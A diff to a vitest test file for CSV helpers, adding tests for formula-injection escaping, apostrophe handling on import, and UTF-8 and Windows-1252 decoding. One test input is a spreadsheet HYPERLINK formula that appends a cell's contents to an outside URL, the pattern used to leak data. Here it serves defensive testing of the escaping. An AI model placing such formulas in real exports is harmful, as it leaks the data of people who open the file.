@@ -1,6 +1,6 @@
 import fc from 'fast-check';
 import { describe, expect, it } from 'vitest';
-import { csvEscape, detectDelimiter, parseCSV, parseRupiah, toCSV, todayStr } from './csv.ts';
+import { csvEscape, decodeCsvBytes, detectDelimiter, parseCSV, parseRupiah, toCSV, todayStr } from './csv.ts';
 
 describe('detectDelimiter', () => {
   it.each([
@@ -92,6 +92,11 @@ describe('parseCSV', () => {
       '😀',
       '\uFEFF',
       '1',
+      "'",
+      '=',
+      '+',
+      '-',
+      '@',
     );
     const text = fc.oneof(fc.string({ unit: letters }), fc.string({ unit: 'grapheme' }));
     const columns = fc.uniqueArray(fc.stringMatching(/^[a-z_]{1,8}$/), { minLength: 1, maxLength: 5 });
@@ -106,6 +111,16 @@ describe('parseCSV', () => {
         expect(parseCSV(toCSV(records, cols))).toEqual(expected);
       }),
     );
+  });
+
+  it.each([
+    ["'=SUM(A1)", '=SUM(A1)'],
+    ["'-500", '-500'],
+    ["''=x", "'=x"],
+    ["'Jalan", "'Jalan"],
+    ["'", "'"],
+  ])('drops one guarding apostrophe of %j, giving %j', (cell, expected) => {
+    expect(parseCSV(`a\n${cell}`)).toEqual([{ a: expected }]);
   });
 
   it('never throws on random bytes', () => {
@@ -131,6 +146,16 @@ describe('csvEscape and toCSV', () => {
     ['two\nlines', '"two\nlines"'],
     ['cr\ronly', '"cr\ronly"'],
     ['semi;colon', 'semi;colon'],
+    ['=HYPERLINK("http://x.id"&B2,"Klik")', '"\'=HYPERLINK(""http://x.id""&B2,""Klik"")"'],
+    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
+    ['+62812', "'+62812"],
+    ['-500', "'-500"],
+    [-500, '-500'],
+    ['\t=1+1', "'\t=1+1"],
+    ['\r=1', '"\'\r=1"'],
+    ["'=kept", "''=kept"],
+    ["it's", "it's"],
+    ['a=b', 'a=b'],
   ])('writes %j as %j', (value, expected) => {
     expect(csvEscape(value)).toBe(expected);
   });
@@ -148,6 +173,21 @@ describe('csvEscape and toCSV', () => {
 
   it('writes only the header line for no records', () => {
     expect(toCSV([], ['name'])).toBe('name');
+  });
+});
+
+describe('decodeCsvBytes', () => {
+  it.each([
+    ['UTF-8', [0x4a, 0x6f, 0x73, 0xc3, 0xa9], 'José'],
+    ['UTF-8 with a byte-order mark', [0xef, 0xbb, 0xbf, 0xc3, 0x9c, 0x6d, 0x69, 0x74], 'Ümit'],
+    [
+      'Windows-1252 from Excel',
+      [0x4a, 0x6f, 0x73, 0xe9, 0x20, 0x52, 0x61, 0x6d, 0xed, 0x72, 0x65, 0x7a],
+      'José Ramírez',
+    ],
+    ['Windows-1252 quotes and the euro sign', [0x93, 0x80, 0x94], '\u201C€\u201D'],
+  ])('reads %s', (_case, bytes, expected) => {
+    expect(decodeCsvBytes(new Uint8Array(bytes)).replace(/^\uFEFF/, '')).toBe(expected);
   });
 });
 
